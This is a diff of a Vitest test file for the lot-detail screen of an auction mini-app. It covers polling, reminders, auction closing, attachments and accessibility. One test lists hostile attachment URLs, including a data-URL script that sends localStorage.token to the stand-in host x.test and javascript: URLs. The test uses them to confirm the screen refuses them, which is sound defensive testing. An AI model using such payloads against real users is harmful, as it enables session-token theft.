@@ -1,55 +1,26 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
-import { activeTimerCount, getCurrentPages, navigateTo, onShareAppMessage, reLaunch, switchTab, type HttpResponse } from '@/kit'
+import { activeTimerCount, getCurrentPages, navigateTo } from '@/kit'
 import { createFakePlatform, envelope, type FakePlatform } from '@/kit/fake'
+import { formatDate } from '@/common/date'
 import { unmountKit } from '@/kit/fake/mount'
 import { isRequestTo, scriptEndpoint, sentTo } from '@/api/testing'
+import { aLot, anOffer, holdRequests } from '@/api/fixtures'
 import type { LotRecord, OfferMax, OfferRecord, Paged } from '@/api/types'
+import { Route, routeUrl } from '@/app/routes'
 import { logIn, mountScreen, testUser, type MountedScreen } from '@/app/testing'
 
-// Navigation goes through to the kit; the spies record where the screen asked to go.
-vi.mock('@/kit', async (importOriginal) => {
-  const kit = await importOriginal<typeof import('@/kit')>()
-  return {
-    ...kit,
-    navigateTo: vi.fn(kit.navigateTo),
-    reLaunch: vi.fn(kit.reLaunch),
-    switchTab: vi.fn(kit.switchTab),
-    onShareAppMessage: vi.fn(kit.onShareAppMessage),
-  }
-})
-
-const DETAIL = '/pages/goods/goodsDetails/goodsDetails'
-const HOME = '/pages/tabbar/home/home'
-const HAND_OFF = '/pages/goods/naBackH5/naBackH5'
-const ORDERS = '/pages/my/orderManagement/orderManagement'
-const PAID = '/pages/home/paySuccessful/paySuccessful'
+const DETAIL = Route.goodsDetails
+const HOME = Route.home
+const HAND_OFF = Route.naBackH5
+const ORDERS = routeUrl('orderManagement', { type: 0 })
+const PAID = Route.paySuccessful
 
 let fake: FakePlatform
 let s: MountedScreen
 
-const lot = (over: Partial<LotRecord> = {}): LotRecord => ({
-  goodId: 7,
-  storeId: 3,
-  goodName: '清代青花瓷瓶',
-  goodState: 2,
-  goodPic: JSON.stringify(['/files/p1.jpg', '/files/p2.jpg', '/files/p3.jpg']),
-  goodStartPrice: 100,
-  goodAddMoney: 10,
-  goodBondPrice: 50,
-  goodEvaluationPrice: 2000,
-  auctionStartTime: '2024-05-03 09:00:00',
-  auctionEndTime: '2024-05-03 10:05:00',
-  auctionFreeTime: 90,
-  auctionLimitTime: 90,
-  remindUserCount: 4,
-  signUpUserCount: 3,
-  visitUserCount: 25,
-  goodAddress: '浙江省/杭州市',
-  commissionOpen: 0,
-  ...over,
-})
-
-const offer = (auctionNumber: string, offerMoney: number): OfferRecord => ({ auctionNumber, offerMoney })
+const lot = aLot
+const offer = (auctionNumber: string, offerMoney: number): OfferRecord => anOffer(auctionNumber, offerMoney)
+/** A first page of offers; the service holds ten more than it sends. */
 const offers = (...records: OfferRecord[]): Paged<OfferRecord> => ({ records, total: records.length + 10 })
 const maxReply = (over: Partial<OfferMax> = {}): OfferMax => ({
   maxAuctionPrice: 100,
@@ -84,16 +55,6 @@ async function open(record: LotRecord | (() => LotRecord), opts: OpenOptions = {
   })
 }
 
-/** Polls that answer only when the test says, in the order it chooses. */
-function holdPolls(): ((body: OfferMax) => void)[] {
-  const held: ((body: OfferMax) => void)[] = []
-  fake.http.on(
-    (req) => isRequestTo('getOfferMaxMoney', req),
-    () => new Promise<HttpResponse>((resolve) => held.push((body) => resolve(envelope(body)))),
-  )
-  return held
-}
-
 async function tick(ms: number) {
   await vi.advanceTimersByTimeAsync(ms)
   await s.flush()
@@ -111,10 +72,6 @@ beforeEach(() => {
   vi.useFakeTimers()
   vi.setSystemTime(new Date(2024, 4, 3, 10, 0, 0))
   fake = createFakePlatform()
-  vi.mocked(navigateTo).mockClear()
-  vi.mocked(reLaunch).mockClear()
-  vi.mocked(switchTab).mockClear()
-  vi.mocked(onShareAppMessage).mockClear()
 })
 afterEach(() => {
   s?.app.dispose()
@@ -241,7 +198,7 @@ describe('what the lot detail shows', () => {
   it('opens the full offer list from "全部"', async () => {
     await open(lot({ goodState: 3 }), { offers: offers(offer('A12', 150)) })
     await tap('.detail__all')
-    expect(vi.mocked(navigateTo).mock.calls.at(-1)?.[0]).toBe('/pages/goods/auctionRecord/auctionRecord?goodId=7')
+    expect(s.pushes().at(-1)).toBe('/pages/goods/auctionRecord/auctionRecord?goodId=7')
   })
 
   it('offers the camera only to a user with a store, and discards the picture', async () => {
@@ -257,8 +214,8 @@ describe('what the lot detail shows', () => {
 
   it('shares the lot by name, address and first picture', async () => {
     await open(lot({ goodState: 3 }))
-    const share = vi.mocked(onShareAppMessage).mock.calls.at(-1)?.[0]
-    expect(share?.()).toEqual({ title: '清代青花瓷瓶', path: `${DETAIL}?goodId=7`, imageUrl: '/files/p1.jpg' })
+    await tap('.kit-titlebar__share')
+    expect(fake.share.shared).toEqual([{ title: '清代青花瓷瓶', path: `${DETAIL}?goodId=7`, imageUrl: '/files/p1.jpg' }])
   })
 })
 
@@ -334,6 +291,59 @@ describe('preview countdown', () => {
   })
 })
 
+describe('the reminder', () => {
+  const preview = lot({ goodState: 1, auctionStartTime: '2024-05-03 12:00:00', isRemindGood: 0 })
+
+  it('keeps "设置提醒成功" in view: the reload after it raises no loading indicator in its place', async () => {
+    await open(preview)
+    scriptEndpoint(fake, 'getGoodDetail', { ...preview, isRemindGood: 1 })
+    let loadingsAtToast = -1
+    const toast = fake.dialogs.toast.bind(fake.dialogs)
+    vi.spyOn(fake.dialogs, 'toast').mockImplementation((opts) => {
+      if (opts.title === '设置提醒成功') loadingsAtToast = fake.dialogs.loadingHistory.length
+      toast(opts)
+    })
+    await tap('.detail__remind')
+    expect(fake.dialogs.toastTexts).toEqual(['设置提醒成功'])
+    expect(fake.dialogs.loadingHistory).toHaveLength(loadingsAtToast)
+    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(2)
+    expect(text('.detail__remind')).toBe('已设置提醒')
+  })
+
+  it('shows the reminder on its way and sends it once however fast the taps', async () => {
+    await open(preview)
+    const held = holdRequests(fake, 'setGoodRemind')
+    await tap('.detail__remind')
+    await tap('.detail__remind')
+    expect(held).toHaveLength(1)
+    expect(s.top().find('.detail__remind').attributes('aria-busy')).toBe('true')
+    held[0].answer(null)
+    await tick(0)
+    expect(s.top().find('.detail__remind').attributes('aria-busy')).toBeUndefined()
+  })
+
+  it('meets a user whose login the service ended with the login modal at the next tap', async () => {
+    await open(preview)
+    scriptEndpoint(fake, 'setGoodRemind', { fail: '', code: 1101 })
+    await tap('.detail__remind')
+    expect(fake.storage.get('token')).toBe('')
+    expect(fake.dialogs.loading).toBeNull()
+    await tap('.detail__remind')
+    expect(fake.dialogs.answerModal(false)).toMatchObject({ content: '点击登录后即可体验更多功能！' })
+    expect(sentTo(fake, 'setGoodRemind')).toHaveLength(1)
+  })
+
+  it('says so when the reminder cannot reach the service, and takes the next tap', async () => {
+    await open(preview)
+    scriptEndpoint(fake, 'setGoodRemind', 'network', { once: true })
+    await tap('.detail__remind')
+    expect(fake.dialogs.toastTexts).toEqual(['网络异常，请重试'])
+    await tap('.detail__remind')
+    expect(sentTo(fake, 'setGoodRemind')).toHaveLength(2)
+    expect(fake.dialogs.toastTexts).toEqual(['网络异常，请重试', '设置提醒成功'])
+  })
+})
+
 describe('live poll', () => {
   it('takes a new highest price with "当前价", vibrates once per change and reloads the offers', async () => {
     let max = 150
@@ -376,19 +386,19 @@ describe('live poll', () => {
 
   it('never steps back to a stale reply that arrives after a newer one', async () => {
     await open(lot())
-    const held = holdPolls()
+    const held = holdRequests(fake, 'getOfferMaxMoney')
     await tick(2000)
     expect(held).toHaveLength(2)
-    held[1](maxReply({ maxAuctionPrice: 200 }))
+    held[1].answer(maxReply({ maxAuctionPrice: 200 }))
     await tick(0)
     expect(text('.detail__price')).toBe('当前价￥200')
-    held[0](maxReply({ maxAuctionPrice: 150, auctionEndTime: '2024-05-03 10:00:01' }))
+    held[0].answer(maxReply({ maxAuctionPrice: 150, auctionEndTime: '2024-05-03 10:00:01' }))
     await tick(0)
     expect(text('.detail__price')).toBe('当前价￥200')
     expect(fake.device.vibrations).toEqual(['long'])
     expect(sentTo(fake, 'overAuction')).toHaveLength(0)
     await tick(1000)
-    held[2](maxReply({ maxAuctionPrice: 210 }))
+    held[2].answer(maxReply({ maxAuctionPrice: 210 }))
     await tick(0)
     expect(text('.detail__price')).toBe('当前价￥210')
     expect(fake.device.vibrations).toEqual(['long', 'long'])
@@ -404,20 +414,45 @@ describe('live poll', () => {
     expect(activeTimerCount()).toBe(1)
   })
 
+  it.each([
+    ['fail', 'network'],
+    ['never answer', 'pending'],
+  ] as const)('says the connection is lost while polls %s, keeps polling, and clears the notice at the first good reply', async (_label, answer) => {
+    await open(lot(), { max: maxReply({ maxAuctionPrice: 150 }) })
+    const notice = () => (has('.live-notice__text') ? text('.live-notice__text') : '')
+    scriptEndpoint(fake, 'getOfferMaxMoney', answer)
+    await tick(2000)
+    expect(notice()).toBe('')
+    await tick(10000)
+    expect(notice()).toBe('网络连接中断，正在重连…')
+    expect(text('.detail__price')).toBe('当前价￥150')
+    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(13)
+    scriptEndpoint(fake, 'getOfferMaxMoney', maxReply({ maxAuctionPrice: 160 }))
+    await tick(1000)
+    expect(notice()).toBe('')
+    expect(text('.detail__price')).toBe('当前价￥160')
+    expect(fake.dialogs.toastTexts).toEqual([])
+  })
+
+  it('stops polling a lot the service no longer knows, saying so once', async () => {
+    await open(lot())
+    scriptEndpoint(fake, 'getOfferMaxMoney', { fail: '拍品不存在' })
+    await tick(10000)
+    expect(fake.dialogs.toastTexts).toEqual(['拍品不存在'])
+    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(2)
+    expect(activeTimerCount()).toBe(0)
+  })
+
   it('keeps the newest offer list when an older reload answers last', async () => {
     let max = 150
     await open(lot(), { max: () => maxReply({ maxAuctionPrice: max }) })
-    const held: ((page: Paged<OfferRecord>) => void)[] = []
-    fake.http.on(
-      (req) => isRequestTo('getOfferRecordList', req),
-      () => new Promise<HttpResponse>((resolve) => held.push((page) => resolve(envelope(page)))),
-    )
+    const held = holdRequests(fake, 'getOfferRecordList')
     max = 160
     await tick(1000)
     max = 170
     await tick(1000)
-    held[1](offers(offer('C3', 170), offer('A12', 160)))
-    held[0](offers(offer('A12', 160)))
+    held[1].answer(offers(offer('C3', 170), offer('A12', 160)))
+    held[0].answer(offers(offer('A12', 160)))
     await tick(0)
     expect(texts('.detail__offers .bidding-item')).toEqual(['领先C3￥170', '出局A12￥160'])
   })
@@ -442,7 +477,7 @@ describe('closing the auction', () => {
     expect(fake.dialogs.modals.next().args).toEqual({ title: '提示', content: '恭喜你竞买成功！', confirmText: '去支付' })
     fake.dialogs.answerModal(true)
     await tick(0)
-    expect(vi.mocked(navigateTo).mock.calls.at(-1)?.[0]).toBe(`${ORDERS}?type=0`)
+    expect(s.pushes().at(-1)).toBe('/pages/my/orderManagement/orderManagement?type=0')
     expect(text('.detail__badge')).toBe('已结束')
     expect(text('.common-button')).toBe('立即支付')
     await tick(3000)
@@ -454,7 +489,7 @@ describe('closing the auction', () => {
     expect(fake.dialogs.modals.next().args).toEqual({ title: '提示', content: '您没有竞拍中当前标哦', showCancel: false })
     fake.dialogs.answerModal(true)
     await tick(0)
-    expect(vi.mocked(switchTab)).toHaveBeenLastCalledWith(HOME)
+    expect(s.navigations.at(-1)).toEqual({ kind: 'switchTab', url: HOME })
     expect(routesNow()).toEqual([HOME])
   })
 
@@ -469,19 +504,19 @@ describe('closing the auction', () => {
 
   it('closes once even when several late replies report the end', async () => {
     await open(lot({ auctionNumber: 'A12', auctionEndTime: '2024-05-03 10:00:03' }), { offers: offers(offer('A12', 150)) })
-    const held = holdPolls()
+    const held = holdRequests(fake, 'getOfferMaxMoney')
     await tick(2000)
     expect(held).toHaveLength(2)
     vi.setSystemTime(new Date(2024, 4, 3, 10, 0, 4))
     const over = maxReply({ auctionEndTime: '2024-05-03 10:00:03' })
-    held.forEach((answer) => answer(over))
+    held.forEach((poll) => poll.answer(over))
     await tick(0)
     expect(sentTo(fake, 'overAuction')).toHaveLength(1)
     expect(fake.dialogs.modals.calls).toHaveLength(1)
     expect(activeTimerCount()).toBe(0)
   })
 
-  it('after a refused close goes on polling, and closes once the service reports the end', async () => {
+  it('after a refused close goes on polling quietly, and closes once the service reports the end', async () => {
     let serviceEnded = false
     await open(() => lot({ auctionNumber: 'A12', auctionEndTime: '2024-05-03 10:00:01' }), {
       offers: offers(offer('A12', 150)),
@@ -491,18 +526,85 @@ describe('closing the auction', () => {
       },
     })
     await tick(1000)
-    expect(fake.dialogs.toastTexts).toEqual(['拍卖尚未结束'])
+    expect(sentTo(fake, 'overAuction')).toHaveLength(1)
+    // The refusal is expected at the end: nothing is shown.
+    expect(fake.dialogs.toastTexts).toEqual([])
     const polls = sentTo(fake, 'getOfferMaxMoney').length
-    await tick(3000)
+    await tick(2000)
     // Still following the auction, without asking to close again before the service has ended it.
     expect(sentTo(fake, 'getOfferMaxMoney').length).toBeGreaterThan(polls)
     expect(sentTo(fake, 'overAuction')).toHaveLength(1)
-    expect(fake.dialogs.toastTexts).toEqual(['拍卖尚未结束'])
     serviceEnded = true
     await tick(1000)
     expect(sentTo(fake, 'overAuction')).toHaveLength(2)
     expect(fake.dialogs.modals.next().args).toMatchObject({ content: '恭喜你竞买成功！' })
+    expect(fake.dialogs.toastTexts).toEqual([])
     expect(activeTimerCount()).toBe(0)
+  })
+})
+
+describe('the end, when the clocks disagree', () => {
+  /**
+   * A service whose clock is `behindMs` behind the phone's and whose lot
+   * ends at `endAt` (its own clock, to the millisecond); its replies carry
+   * the end cut to the second, and its poll says whether the lot has ended
+   * when `tellsState`. A close before its end is refused.
+   */
+  function serviceEnding(endAt: Date, behindMs: number, tellsState = true) {
+    const ended = () => Date.now() - behindMs >= endAt.getTime()
+    const endText = formatDate(endAt, 3)
+    const record = () => lot({ goodState: ended() ? 3 : 2, auctionNumber: 'A12', auctionEndTime: endText, currentOfferMoney: 150 })
+    return {
+      ended,
+      record,
+      before: () => {
+        scriptEndpoint(fake, 'getOfferMaxMoney', () => ({ ...maxReply({ maxAuctionPrice: 150, auctionEndTime: endText }), ...(tellsState ? { goodState: ended() ? 3 : 2 } : {}) }))
+        fake.http.on(
+          (req) => isRequestTo('overAuction', req),
+          () => (ended() ? envelope(null) : envelope(undefined, 1002, '拍卖尚未结束')),
+        )
+      },
+    }
+  }
+
+  it.each([
+    ['an end time cut to the second', new Date(2024, 4, 3, 10, 0, 2, 600), 0, true, 2],
+    ['a phone 3 seconds ahead', new Date(2024, 4, 3, 10, 0, 2), 3000, true, 2],
+    ['a phone 5 seconds ahead and a poll that does not say the state', new Date(2024, 4, 3, 10, 0, 2), 5000, false, 3],
+  ])('closes without an error at %s', async (_label, endAt, behind, tellsState, asks) => {
+    const service = serviceEnding(endAt, behind, tellsState)
+    await open(service.record, { offers: offers(offer('A12', 150)), before: service.before })
+    let waited = 0
+    while (!service.ended() && waited < 20000) {
+      await tick(1000)
+      waited += 1000
+    }
+    await tick(tellsState ? 1000 : 10000)
+    expect(fake.dialogs.toastTexts).toEqual([])
+    expect(fake.dialogs.modals.next().args).toMatchObject({ content: '恭喜你竞买成功！' })
+    // Asked at the phone's end, refused, and asked again once the service had ended it.
+    expect(sentTo(fake, 'overAuction')).toHaveLength(asks)
+    expect(text('.detail__badge')).toBe('已结束')
+    expect(activeTimerCount()).toBe(0)
+  })
+
+  it('asks a service that never closes a bounded number of times, then says why once', async () => {
+    const service = serviceEnding(new Date(2024, 4, 4, 10, 0, 0), 24 * 3600 * 1000, false)
+    await open(() => lot({ auctionNumber: 'A12', auctionEndTime: '2024-05-03 10:00:02' }), {
+      offers: offers(offer('A12', 150)),
+      before: () => {
+        service.before()
+        scriptEndpoint(fake, 'getOfferMaxMoney', maxReply({ auctionEndTime: '2024-05-03 10:00:02' }))
+      },
+    })
+    await tick(10 * 60 * 1000)
+    const asks = sentTo(fake, 'overAuction').length
+    expect(asks).toBeGreaterThan(1)
+    expect(asks).toBeLessThanOrEqual(6)
+    expect(fake.dialogs.toastTexts).toEqual(['拍卖尚未结束'])
+    expect(activeTimerCount()).toBe(0)
+    await tick(60 * 1000)
+    expect(sentTo(fake, 'overAuction')).toHaveLength(asks)
   })
 })
 
@@ -558,10 +660,10 @@ describe('timers and visibility', () => {
 
   it('drops a poll reply that arrives after the screen was hidden', async () => {
     await open(lot())
-    const held = holdPolls()
+    const held = holdRequests(fake, 'getOfferMaxMoney')
     await tick(1000)
     fake.lifecycle.background()
-    held[0](maxReply({ maxAuctionPrice: 500, auctionEndTime: '2024-05-03 09:00:00' }))
+    held[0].answer(maxReply({ maxAuctionPrice: 500, auctionEndTime: '2024-05-03 09:00:00' }))
     await tick(0)
     expect(fake.device.vibrations).toEqual([])
     expect(sentTo(fake, 'overAuction')).toHaveLength(0)
@@ -569,8 +671,9 @@ describe('timers and visibility', () => {
 })
 
 describe('bottom bar', () => {
-  const RED = /linear-gradient/
-  const GREY = /#c5c5c5|rgb\(197, 197, 197\)/i
+  // The brand gradient, and the grey of an ended lot (#c5c5c5 in the theme).
+  const RED = /var\(--brand-gradient\)/
+  const GREY = /var\(--fill-disabled\)/
 
   it.each([
     ['a preview lot to a user not signed up', { goodState: 1, auctionStartTime: '2024-05-03 12:00:00' }, '立即报名', RED, true],
@@ -602,7 +705,7 @@ describe('bottom bar', () => {
     await tap('.detail__bar .common-button')
     expect(fake.dialogs.answerModal(false)).toMatchObject({ content: '点击登录后即可体验更多功能！' })
     await tick(0)
-    expect(vi.mocked(navigateTo)).not.toHaveBeenCalledWith(HAND_OFF)
+    expect(s.pushes()).not.toContain(HAND_OFF)
     expect(routesNow()).toEqual([HOME, DETAIL])
   })
 
@@ -613,7 +716,7 @@ describe('bottom bar', () => {
     await bid.trigger('click')
     await tick(0)
     expect(routesNow()).toEqual([HOME, DETAIL, HAND_OFF])
-    expect(vi.mocked(navigateTo).mock.calls.filter(([url]) => url === HAND_OFF)).toHaveLength(1)
+    expect(s.pushes().filter((url) => url === HAND_OFF)).toHaveLength(1)
   })
 })
 
@@ -622,30 +725,30 @@ describe('recommendations and the attachment', () => {
     await open(lot({ recommendGoodList: [lot({ goodId: 21, goodName: '民国粉彩盘', goodState: 3 })] }))
     scriptEndpoint(fake, 'getGoodDetail', lot({ goodId: 21, goodName: '民国粉彩盘', goodState: 3 }))
     await tap('.goods-a')
-    expect(vi.mocked(reLaunch)).toHaveBeenLastCalledWith(`${DETAIL}?goodId=21`)
+    expect(s.navigations.at(-1)).toEqual({ kind: 'reLaunch', url: `${DETAIL}?goodId=21` })
     expect(getCurrentPages().map((p) => [p.route, p.query.goodId])).toEqual([[DETAIL, '21']])
     expect(sentTo(fake, 'getGoodDetail').at(-1)).toEqual({ goodId: '21' })
     expect(text('.detail__name')).toBe('民国粉彩盘')
     expect(activeTimerCount()).toBe(0)
   })
 
-  const withFile = () => lot({ goodState: 3, goodIntroduce: JSON.stringify([{ type: 0, value: '说明' }]), goodIntroduceEnclosure: JSON.stringify({ name: '证书.pdf', url: '/files/cert.pdf' }) })
+  const withFile = (url = '/files/cert.pdf') =>
+    lot({ goodState: 3, goodIntroduce: JSON.stringify([{ type: 0, value: '说明' }]), goodIntroduceEnclosure: JSON.stringify({ name: '证书.pdf', url }) })
 
-  it('downloads the attachment once for taps within 2 seconds of each other, and opens it', async () => {
+  it('opens the attachment at its own address, without downloading it, once for taps within 2 seconds of each other', async () => {
     await open(withFile())
     await tap('.detail__enclosure')
-    expect(fake.http.downloads).toEqual(['/files/cert.pdf'])
-    expect(fake.documents.opened).toEqual(['fake-download:///files/cert.pdf'])
-    expect(fake.dialogs.loadingHistory.at(-1)).toEqual({ title: '加载中...' })
+    expect(fake.documents.opened).toEqual(['/files/cert.pdf'])
+    expect(fake.http.downloads).toEqual([])
     expect(fake.dialogs.loading).toBeNull()
     await tick(1500)
     await tap('.detail__enclosure')
     await tick(1500)
     await tap('.detail__enclosure')
-    expect(fake.http.downloads).toHaveLength(1)
+    expect(fake.documents.opened).toHaveLength(1)
     await tick(2000)
     await tap('.detail__enclosure')
-    expect(fake.http.downloads).toHaveLength(2)
+    expect(fake.documents.opened).toHaveLength(2)
   })
 
   it('takes a tap again once the screen has been hidden and shown', async () => {
@@ -655,18 +758,73 @@ describe('recommendations and the attachment', () => {
     fake.lifecycle.foreground()
     await tick(2500)
     await tap('.detail__enclosure')
-    expect(fake.http.downloads).toHaveLength(2)
+    expect(fake.documents.opened).toHaveLength(2)
     expect(activeTimerCount()).toBe(1)
     await tick(2000)
     expect(activeTimerCount()).toBe(0)
   })
 
-  it('ends the indicator and says so when the download fails', async () => {
+  it('opens a web address on another host as it is', async () => {
+    await open(withFile('https://cdn.example.com/cert.pdf'))
+    await tap('.detail__enclosure')
+    expect(fake.documents.opened).toEqual(['https://cdn.example.com/cert.pdf'])
+  })
+
+  it.each([
+    ['an HTML page in a data address', 'data:text/html,<script>fetch("//x.test/?t="+localStorage.token)</script>'],
+    ['an SVG in a data address', 'data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+'],
+    ['a script address', 'javascript:alert(localStorage.token)'],
+    ['a script address in capitals after blanks', '  JAVASCRIPT:alert(1)'],
+    ['a local blob of the app', 'blob:http://localhost:3000/9b3f'],
+  ])('never opens %s, nor downloads it, and says so', async (_label, url) => {
+    await open(withFile(url))
+    await tap('.detail__enclosure')
+    expect(fake.documents.opened).toEqual([])
+    expect(fake.http.downloads).toEqual([])
+    expect(fake.dialogs.toastTexts).toEqual(['附件地址无效，无法打开'])
+  })
+
+  it('says so when the viewer cannot open the attachment', async () => {
     await open(withFile())
-    vi.spyOn(fake.http, 'download').mockRejectedValueOnce({ errMsg: 'downloadFile:fail' })
+    vi.spyOn(fake.documents, 'open').mockRejectedValueOnce(new Error('blocked'))
     await tap('.detail__enclosure')
     expect(fake.dialogs.loading).toBeNull()
-    expect(fake.documents.opened).toEqual([])
     expect(fake.dialogs.toastTexts).toEqual(['附件打开失败，请稍后重试'])
+  })
+})
+
+describe('reach and legibility', () => {
+  it('makes every control a named button, small ones with a finger-sized hit area', async () => {
+    await open(
+      lot({
+        goodIntroduce: JSON.stringify([{ type: 1, value: '/files/i1.jpg' }]),
+        goodIntroduceEnclosure: JSON.stringify({ name: '证书.pdf', url: '/files/cert.pdf' }),
+      }),
+      { offers: offers(offer('A12', 150)), user: { ...testUser, storeVO: { storeId: 3 } } },
+    )
+    for (const selector of ['.detail__all', '.detail__camera', '.detail__remind', '.detail__enclosure', '.fold-text__more', '.detail__pic-btn', '.detail__intro-pic', '.detail__bar .common-button']) {
+      const control = s.top().find(selector)
+      expect(control.element.tagName, selector).toBe('BUTTON')
+      expect(control.attributes('type'), selector).toBe('button')
+    }
+    for (const control of s.top().findAll('.detail button')) {
+      const name = control.attributes('aria-label') ?? control.text()
+      expect(name.trim(), control.html()).not.toBe('')
+    }
+    expect(s.top().find('.detail__camera').attributes('aria-label')).toBe('拍照')
+    expect(s.top().findAll('.detail__pic-btn').map((b) => b.attributes('aria-label'))).toEqual(['查看大图1', '查看大图2', '查看大图3'])
+    // Drawn smaller than a finger: the theme's hit area is centred on them.
+    expect(s.top().find('.detail__all').classes()).toContain('tap-area')
+    expect(s.top().find('.detail__camera').classes()).toContain('tap-area')
+  })
+
+  const sources = import.meta.glob(['./goodsDetails.vue', '../../../common/goods/*.vue', '../../../common/goods/*.css'], { query: '?raw', import: 'default', eager: true }) as Record<string, string>
+
+  it.each(Object.entries(sources))('%s draws no text below 12px and takes its text colours from the theme', (file, source) => {
+    const style = file.endsWith('.css') ? source : source.slice(source.indexOf('<style'))
+    const sizes = [...style.matchAll(/font-size:\s*([\d.]+)px/g)].map((m) => Number(m[1]))
+    expect(sizes.filter((px) => px < 12)).toEqual([])
+    const colours = [...style.matchAll(/(?:^|[\s;{])color:\s*([^;]+);/g)].map((m) => m[1].trim())
+    expect(colours.filter((c) => !/^(var\(--[\w-]+\)|inherit|currentColor|transparent)$/.test(c))).toEqual([])
   })
 })
